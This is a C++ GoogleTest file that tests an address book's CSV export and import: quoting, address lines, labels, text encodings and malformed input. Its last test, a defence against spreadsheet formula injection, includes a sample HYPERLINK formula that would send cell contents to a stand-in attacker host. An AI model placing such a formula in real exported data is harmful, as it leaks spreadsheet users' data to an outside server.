#include "data/csv_exchange.h"

#include "data/address.h"
#include "data/address_store.h"
#include "data/archive_error.h"
#include "data/tessarine_doc.h"
#include "support/capitals_translator.h"

#include <QFile>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

// The 24 columns in export order. Import looks these names up exactly, case included, so renaming
// one would also stop older exports from being read.
const QString kHeader =
    "\"Type\",\"FirstName\",\"LastName\",\"Address\",\"Address2\",\"Address3\",\"Address4\","
    "\"Address5\",\"Address6\",\"Address7\",\"Label\",\"Number\",\"Label2\",\"Number2\","
    "\"Label3\",\"Number3\",\"Label4\",\"Number4\",\"Notes\",\"Notes2\",\"Company\","
    "\"Marked\",\"Salutation\",\"Position\"\r\n";

// An address that touches the awkward cases: a postal address of two lines, notes with quotes and
// a line break, and two of the four numbers left empty.
AddressFields Smith() {
    AddressFields f;
    f.texts[AddressFields::Salutation] = "Mr";
    f.texts[AddressFields::FirstName] = "John";
    f.texts[AddressFields::LastName] = "Smith";
    f.texts[AddressFields::PostalAddress] = "1 High St\r\nLeeds";
    // Number1 + i and labels[i] belong together. In the export, label 1 comes out as "Tel" and
    // label 6 as "E-mail".
    f.texts[AddressFields::Number1] = "0113 000";
    f.labels[0] = 1;
    f.texts[AddressFields::Number1 + 1] = "j@x.org";
    f.labels[1] = 6;
    f.texts[AddressFields::Company] = "Acme";
    f.texts[AddressFields::Position] = "Buyer";
    f.texts[AddressFields::Notes] = "Met at the \"fair\"\r\nlikes tea";
    f.marked = true;
    return f;
}

// The returned reference points at a record the store still owns, so the store must outlive its
// use.
const CAddress& Only(const AddressStore& store) {
    EXPECT_EQ(store.size(), 1);
    return *store.AddressAt(0);
}

// Reads `text` and adds its addresses to `store`; returns how many it added.
int AddTo(AddressStore& store, const QString& text) {
    return int(store.InsertAll(ReadAddressCsv(text).addresses).size());
}

FileError::Cause ImportCause(AddressStore& store, const QString& text) {
    try {
        store.InsertAll(ReadAddressCsv(text, "/tmp/in.csv").addresses);
    } catch (const FileError& e) {
        EXPECT_EQ(e.Path(), "/tmp/in.csv");
        return e.GetCause();
    }
    ADD_FAILURE() << "no error";
    return FileError::Cause::GenericOpen;
}

TEST(CsvExport, WritesTheHeaderAndEveryValueQuoted) {
    EXPECT_EQ(AddressColumns().size(), 24);
    AddressStore store;
    store.Insert(std::make_unique<CAddress>(Smith()));
    // The two address lines fill Address and Address2, and the other five stay empty. Unused
    // numbers have the label "(none)". Quotes inside the notes are doubled, and their line break
    // stays as it is within the quotes.
    const QString expected =
        kHeader + "\"Name\",\"John\",\"Smith\",\"1 High St\",\"Leeds\",\"\",\"\",\"\",\"\",\"\","
                  "\"Tel\",\"0113 000\",\"E-mail\",\"j@x.org\",\"(none)\",\"\",\"(none)\",\"\","
                  "\"Met at the \"\"fair\"\"\r\nlikes tea\",\"\",\"Acme\",\"TRUE\",\"Mr\",\"Buyer\"\r\n";
    EXPECT_EQ(QString::fromUtf8(AddressesToCsv(store)), expected);
}

// Nine address lines meet seven columns, so L8 and L9 are left out of the file.
TEST(CsvExport, KeepsSevenAddressLinesAndWritesUtf8InStoreOrder) {
    AddressFields f;
    f.showAs = CAddress::ByCompany;
    f.texts[AddressFields::Company] = QString::fromUtf8("Zo\u00eb \u65e5\u672c");
    QStringList lines;
    for (int i = 1; i <= 9; ++i)
        lines << QStringLiteral("L%1").arg(i);
    f.texts[AddressFields::PostalAddress] = lines.join("\r\n");
    AddressStore store;
    store.Insert(std::make_unique<CAddress>(f));
    AddressFields b;
    b.texts[AddressFields::LastName] = "Brown";
    store.Insert(std::make_unique<CAddress>(b));
    // Address lines go into separate columns, so no CR LF occurs inside a record and the split is
    // exact: header, two records and the empty piece after the last line end, 4 in all.
    const QStringList out = QString::fromUtf8(AddressesToCsv(store)).split("\r\n");
    ASSERT_EQ(out.size(), 4);
    // Brown was inserted second and comes out first, because the export follows the store's own
    // order.
    EXPECT_TRUE(out[1].startsWith("\"Name\",\"\",\"Brown\""));
    EXPECT_TRUE(out[2].startsWith(
        "\"Company\",\"\",\"\",\"L1\",\"L2\",\"L3\",\"L4\",\"L5\",\"L6\",\"L7\",\"(none)\""));
    EXPECT_FALSE(out[2].contains("L8"));
    EXPECT_TRUE(out[2].contains(QString::fromUtf8("\"Zo\u00eb \u65e5\u672c\",\"FALSE\"")));
}

TEST(CsvExchange, ExportThenImportGivesTheSameAddresses) {
    AddressStore store;
    store.Insert(std::make_unique<CAddress>(Smith()));
    AddressFields company;
    company.showAs = CAddress::ByCompany;
    company.texts[AddressFields::Company] = "Zeta \"Z\" Ltd";
    company.texts[AddressFields::Notes] = "a\r\nb\r\n\r\nc";
    store.Insert(std::make_unique<CAddress>(company));

    QTemporaryDir dir;
    const QString path = dir.filePath("Addresses.csv");
    ExportAddresses(store, path);
    AddressStore back;
    back.InsertAll(ReadAddressFile(path).addresses);
    ASSERT_EQ(back.size(), 2);
    for (int i = 0; i < 2; ++i)
        EXPECT_EQ(back.AddressAt(i)->Fields(), store.AddressAt(i)->Fields()) << i;
}

// The file is read by other programs and by this one under other languages: the labels stay English.
TEST(CsvExchange, LabelsAreWrittenInEnglishWhateverTheLanguage) {
    AddressStore store;
    store.Insert(std::make_unique<CAddress>(Smith()));
    QTemporaryDir dir;
    const QString path = dir.filePath("Addresses.csv");
    {
        const CapitalsTranslator translated;
        ASSERT_EQ(CAddress::LabelName(1), "TEL");
        ExportAddresses(store, path);
    }
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QString written = QString::fromUtf8(file.readAll());
    EXPECT_TRUE(written.contains("\"Tel\",\"0113 000\",\"E-mail\",\"j@x.org\"")) << written.toStdString();
    const ImportResult back = ReadAddressFile(path);
    ASSERT_EQ(back.addresses.size(), 1u);
    EXPECT_EQ(static_cast<const CAddress&>(*back.addresses.front()).Fields(), Smith());
}

// One import of a single record. The expect function changes just the fields that differ from the
// defaults.
struct ImportCase {
    const char* name;
    QString text;
    std::function<void(AddressFields&)> expect; // applied to default fields
};

class CsvImport : public ::testing::TestWithParam<ImportCase> {};

TEST_P(CsvImport, BuildsTheAddress) {
    const ImportCase& c = GetParam();
    AddressStore store;
    ASSERT_EQ(AddTo(store, c.text), 1);
    AddressFields expected;
    expected.showAs = CAddress::ByCompany;
    c.expect(expected);
    EXPECT_EQ(Only(store).Fields(), expected);
}

// Put in place of a missing name, in the field the address is shown by, so that an entry without
// one can still be listed.
const QString kImported = "* imported item *";

INSTANTIATE_TEST_SUITE_P(
    Table, CsvImport,
    ::testing::Values(
        ImportCase{"CompanyOnlyShowsAsCompany", "\"Company\"\r\n\"Acme\"\r\n",
                   [](AddressFields& f) { f.texts[AddressFields::Company] = "Acme"; }},
        ImportCase{"NoNamesGetsImportedItemAsCompany", "\"Notes\",\"X\"\r\n\"hello\",\"1\"\r\n",
                   [](AddressFields& f) {
                       // Neither a company nor a type is given, so the address is shown by company
                       // and the placeholder goes there. The unknown column X is ignored.
                       f.texts[AddressFields::Company] = kImported;
                       f.texts[AddressFields::Notes] = "hello";
                   }},
        ImportCase{"TypeNameWithoutNamesGetsImportedItemAsFirstName",
                   "\"Type\",\"Company\"\r\n\"Name\",\"Acme\"\r\n",
                   [](AddressFields& f) {
                       // The type asks for the name, and both names are empty. The placeholder
                       // therefore goes into the first name, even though a company is present.
                       f.showAs = CAddress::ByName;
                       f.texts[AddressFields::FirstName] = kImported;
                       f.texts[AddressFields::Company] = "Acme";
                   }},
        ImportCase{"TypeIsCaseSensitive", "\"Type\",\"LastName\"\r\n\"name\",\"Lee\"\r\n",
                   [](AddressFields& f) {
                       // "name" does not equal "Name", so the address stays shown by company. The
                       // company is empty and gets the placeholder although a last name exists.
                       f.texts[AddressFields::LastName] = "Lee";
                       f.texts[AddressFields::Company] = kImported;
                   }},
        ImportCase{"LowerCaseHeaderIsIgnored",
                   "\"Type\",\"lastname\",\"FirstName\"\r\n\"Name\",\"Lee\",\"Ann\"\r\n",
                   [](AddressFields& f) {
                       // The header "lastname" matches no column, so Lee is dropped while Ann
                       // arrives.
                       f.showAs = CAddress::ByName;
                       f.texts[AddressFields::FirstName] = "Ann";
                   }},
        ImportCase{"SemicolonsWithoutQuotes", "Type;FirstName;LastName\r\nName;Ann;Lee\r\n",
                   [](AddressFields& f) {
                       f.showAs = CAddress::ByName;
                       f.texts[AddressFields::FirstName] = "Ann";
                       f.texts[AddressFields::LastName] = "Lee";
                   }},
        ImportCase{"TabsBeatCommas", "Type\tLastName\nName\tLee, Jr\n",
                   [](AddressFields& f) {
                       // Tab is taken as the separator, so the comma in "Lee, Jr" is ordinary
                       // text. The line end here is a bare line feed.
                       f.showAs = CAddress::ByName;
                       f.texts[AddressFields::LastName] = "Lee, Jr";
                   }},
        ImportCase{"AddressColumnsJoinNonEmpty",
                   "\"Company\",\"Address\",\"Address2\",\"Address3\",\"Address7\"\r\n\"A\",\"1\",\"\",\"3\","
                   "\"7\"\r\n",
                   [](AddressFields& f) {
                       // Address2 is empty and adds no blank line: 1, 3 and 7 are joined by two
                       // line breaks.
                       f.texts[AddressFields::Company] = "A";
                       f.texts[AddressFields::PostalAddress] = "1\r\n3\r\n7";
                   }},
        ImportCase{"LabelsMatchWithoutCaseAndUnknownIsNone",
                   "\"Company\",\"Label\",\"Number\",\"Label2\",\"Number2\",\"Number3\",\"Label4\"\r\n"
                   "\"A\",\"mObIlE\",\"07\",\"(none)\",\"01\",\"02\",\"Fax\"\r\n",
                   [](AddressFields& f) {
                       // "mObIlE" finds label 5 whatever its case. The other three slots keep the
                       // default label: one says "(none)", one has no label column, and the last
                       // has a label but no number.
                       f.texts[AddressFields::Company] = "A";
                       f.texts[AddressFields::Number1] = "07";
                       f.labels[0] = 5;
                       f.texts[AddressFields::Number1 + 1] = "01";
                       f.texts[AddressFields::Number1 + 2] = "02";
                   }},
        ImportCase{"Notes2IsAppendedAfterASpace",
                   "\"Company\",\"Notes\",\"Notes2\"\r\n\"A\",\"one\",\"two\"\r\n",
                   [](AddressFields& f) {
                       // The two notes columns become one text with a single space between them.
                       f.texts[AddressFields::Company] = "A";
                       f.texts[AddressFields::Notes] = "one two";
                   }},
        ImportCase{"MarkedOnlyForExactTrue", "\"Company\",\"Marked\"\r\n\"A\",\"true\"\r\n",
                   [](AddressFields& f) { f.texts[AddressFields::Company] = "A"; }},
        ImportCase{"MarkedTrue", "\"Company\",\"Marked\"\r\n\"A\",\"TRUE\"\r\n",
                   [](AddressFields& f) {
                       // The flag is set for "TRUE" exactly; the row above shows that "true"
                       // leaves it off.
                       f.texts[AddressFields::Company] = "A";
                       f.marked = true;
                   }},
        ImportCase{"LineFeedsGetCarriageReturns", "\"Company\",\"Notes\"\n\"A\",\"x\ny\r\nz\"\n",
                   [](AddressFields& f) {
                       // The lone line feed after x gains a carriage return, while the existing CR
                       // LF after y is not doubled.
                       f.texts[AddressFields::Company] = "A";
                       f.texts[AddressFields::Notes] = "x\r\ny\r\nz";
                   }},
        ImportCase{"RaggedRecordFillsWhatItHas", "\"Company\",\"Position\",\"Salutation\"\r\n\"A\"\r\n",
                   [](AddressFields& f) { f.texts[AddressFields::Company] = "A"; }},
        ImportCase{"ExtraFieldsAreIgnored", "\"Company\"\r\n\"A\",\"B\",\"C\"\r\n",
                   [](AddressFields& f) { f.texts[AddressFields::Company] = "A"; }},
        ImportCase{"DoubledQuotes", "\"Company\"\r\n\"A \"\"B\"\"\"\r\n",
                   [](AddressFields& f) { f.texts[AddressFields::Company] = "A \"B\""; }}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(CsvImport, StrangeFiles) {
    const struct {
        const char* name;
        QString text;
        int added;
    } cases[] = {
        {"HeaderOnly", "\"Company\"\r\n", 0},
        {"HeaderOnlyNoLineEnd", "\"Company\",\"Notes\"", 0},
        {"BlankLineEndsTheImport", "Company,Notes\r\nA,1\r\n\r\nB,2\r\n", 1},
        {"LastLineWithoutLineEnd", "Company,Notes\r\nA,1\r\nB,2", 2},
        {"LoneQuoteInUnquotedFile", "Company,Notes\r\nA\",1\r\nB,2\r\n", 2},
        {"LoneQuoteInQuotedFile", "\"Company\"\r\n\"A\r\n\"B\"\r\n", 1},
        // "\r\n" occurs, so it is the line end: the header runs to "A,1" and one record follows.
        {"CrLfMixInUnquotedFile", "Company,Notes\nA,1\r\nB,2\rC,3\n", 1},
    };
    for (const auto& c : cases) {
        AddressStore store;
        EXPECT_EQ(AddTo(store, c.text), c.added) << c.name;
        EXPECT_EQ(store.size(), c.added) << c.name;
    }
}

TEST(CsvImport, UndetectableFilesAndLongLinesAreInvalid) {
    AddressStore store;
    EXPECT_EQ(ImportCause(store, ""), FileError::Cause::InvalidFile);
    EXPECT_EQ(ImportCause(store, "Company\r\nAcme\r\n"), FileError::Cause::InvalidFile); // no separator
    EXPECT_EQ(ImportCause(store, "a,b,c"), FileError::Cause::InvalidFile);               // no line end
    EXPECT_EQ(ImportCause(store, "\"unclosed"), FileError::Cause::InvalidFile);
    EXPECT_EQ(store.size(), 0);
    EXPECT_EQ(MessageFor(FileError(FileError::Cause::InvalidFile, "x"), false), "Unexpected file format.");

    // An over-long line gives none of the file's addresses, not those before it either.
    const QString text = "Company,Notes\r\nA,1\r\nB,2\r\nC," + QString(20000, u'n') + "\r\nD,4\r\n";
    EXPECT_EQ(ImportCause(store, text), FileError::Cause::InvalidFile);
    EXPECT_EQ(store.size(), 0);
}

// Every short line makes a whole address: a file with more lines than the planner's address book may
// still hold is refused and adds none.
TEST(CsvImport, MoreRecordsThanTheStoreMayHoldAreRefusedWhole) {
    CTessarineDoc doc;
    AddressStore& store = doc.Addresses();
    store.Insert(std::make_unique<CAddress>(Smith()));
    const int room = store.MaxRecords() - store.size();
    for (const int lines : {room + 1, room}) {
        QString text = "Company,X\n";
        text.reserve(text.size() + 2 * lines);
        for (int i = 0; i < lines; ++i)
            text += ",\n";
        ImportResult read = ReadAddressCsv(text);
        if (lines > room) {
            EXPECT_THROW(doc.ImportChange(read), ImportDamage);
            EXPECT_EQ(store.size(), 1);
        } else {
            doc.ImportChange(read).Apply(doc);
            EXPECT_EQ(store.size(), store.MaxRecords());
        }
    }
}

TEST(CsvImport, FilesAreUtf16WithAMarkElseUtf8WhenValidElseWindows1252AndAddToTheStore) {
    QTemporaryDir dir;
    const struct {
        QByteArray bytes;
        QString company;
    } cases[] = {{"Company,X\r\nCaf\xc3\xa9,1\r\n", QString::fromUtf8("Caf\u00e9")},
                 {"\xef\xbb\xbf\"Company\"\r\n\"Bar\"\r\n", "Bar"},
                 {"Company,X\r\nCaf\xe9 \x80,1\r\n", QString::fromUtf8("Caf\u00e9 \u20ac")},
                 // "Unicode" text as Windows programs save it, in both byte orders.
                 {QByteArray("\xff\xfe\"\0C\0o\0m\0p\0a\0n\0y\0\"\0\r\0\n\0\"\0\xac\x20\"\0\r\0\n\0", 34),
                  QString::fromUtf8("\u20ac")},
                 {QByteArray("\xfe\xff\0C\0o\0m\0p\0a\0n\0y\0,\0X\0\n\0Z\0,\0\x31\0\n", 30), "Z"}};
    AddressStore store;
    store.Insert(std::make_unique<CAddress>(Smith()));
    for (const auto& c : cases) {
        const QString path = dir.filePath("in.csv");
        QFile out(path);
        ASSERT_TRUE(out.open(QIODevice::WriteOnly | QIODevice::Truncate));
        out.write(c.bytes);
        out.close();
        const int before = store.size();
        store.InsertAll(ReadAddressFile(path).addresses);
        ASSERT_EQ(store.size(), before + 1);
        bool found = false;
        for (int i = 0; i < store.size(); ++i)
            found = found || store.AddressAt(i)->Text(AddressFields::Company) == c.company;
        EXPECT_TRUE(found) << c.company.toStdString();
    }
    try {
        ReadAddressFile(dir.filePath("missing.csv"));
        ADD_FAILURE();
    } catch (const FileError& e) {
        EXPECT_EQ(e.GetCause(), FileError::Cause::NotFound);
    }
    try {
        ExportAddresses(store, dir.filePath("no/such/dir.csv"));
        ADD_FAILURE();
    } catch (const FileError& e) {
        EXPECT_EQ(e.GetCause(), FileError::Cause::NotFound);
    }
}

} // namespace

namespace {

// A contact received by mail must not become a formula when the export is opened in a spreadsheet.
TEST(CsvExport, CellsASpreadsheetWouldEvaluateGetAnApostropheThatImportTakesOff) {
    const struct {
        QString value;
        QString cell; // as written, between the quotes
    } rows[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")",
         "'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")"},
        {"+44 20 7946 0000", "'+44 20 7946 0000"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"'=1", "''=1"}, // an apostrophe of its own comes back too
        {"'plain", "'plain"},
        {"a=b", "a=b"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.value.toStdString());
        AddressStore store;
        AddressFields f;
        f.texts[AddressFields::LastName] = row.value;
        f.texts[AddressFields::Notes] = row.value;
        store.Insert(std::make_unique<CAddress>(f));
        const QByteArray bytes = AddressesToCsv(store);
        EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << "spreadsheets read UTF-8 by its mark";
        EXPECT_TRUE(QString::fromUtf8(bytes).contains(",\"" + row.cell + "\",")) << bytes.toStdString();
        AddressStore back;
        ASSERT_EQ(AddTo(back, QString::fromUtf8(bytes)), 1);
        EXPECT_EQ(back.AddressAt(0)->Text(AddressFields::LastName), row.value);
    }
}

} // namespace
